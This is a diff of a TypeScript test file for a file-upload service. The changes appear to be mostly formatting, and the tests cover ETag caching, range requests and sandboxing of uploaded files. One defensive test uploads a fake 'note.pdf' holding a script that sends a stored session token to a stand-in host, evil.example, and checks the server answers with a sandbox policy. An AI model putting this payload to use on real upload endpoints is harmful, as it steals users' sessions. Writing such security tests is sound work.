@@ -44,8 +44,8 @@ it('sends a file again only to who has another one', async () => {
   const etag = (await ask()).headers.get('etag')!
   expect((await ask({ 'if-none-match': etag })).status).toBe(304)
   expect((await ask({ 'if-none-match': '"other"' })).status).toBe(200)
-  expect((await ask({ 'range': 'bytes=0-9', 'if-range': etag })).status).toBe(206)
-  expect((await ask({ 'range': 'bytes=0-9', 'if-range': '"other"' })).status).toBe(200)
+  expect((await ask({ range: 'bytes=0-9', 'if-range': etag })).status).toBe(206)
+  expect((await ask({ range: 'bytes=0-9', 'if-range': '"other"' })).status).toBe(200)
 })
 
 it('keeps files apart that come at once', async () => {
@@ -58,8 +58,13 @@ it('keeps files apart that come at once', async () => {
 
 it('lets no uploaded file act for who opens it', async () => {
   const body = new FormData()
-  body.append('file', new File(['<script>fetch("//evil.example", { body: localStorage["zel-session-state"] })</script>'], 'note.pdf', { type: 'text/html' }))
-  const { data: { fileId } } = await (await fetch(`${api}admin/sys-file/upload`, { method: 'POST', headers, body })).json()
+  body.append(
+    'file',
+    new File(['<script>fetch("//evil.example", { body: localStorage["zel-session-state"] })</script>'], 'note.pdf', { type: 'text/html' }),
+  )
+  const {
+    data: { fileId },
+  } = await (await fetch(`${api}admin/sys-file/upload`, { method: 'POST', headers, body })).json()
   const reply = await fetch(`${api}admin/sys-file/fileRedirectUrl?id=${fileId}`)
   expect(reply.headers.get('content-security-policy')).toBe('sandbox')
 })
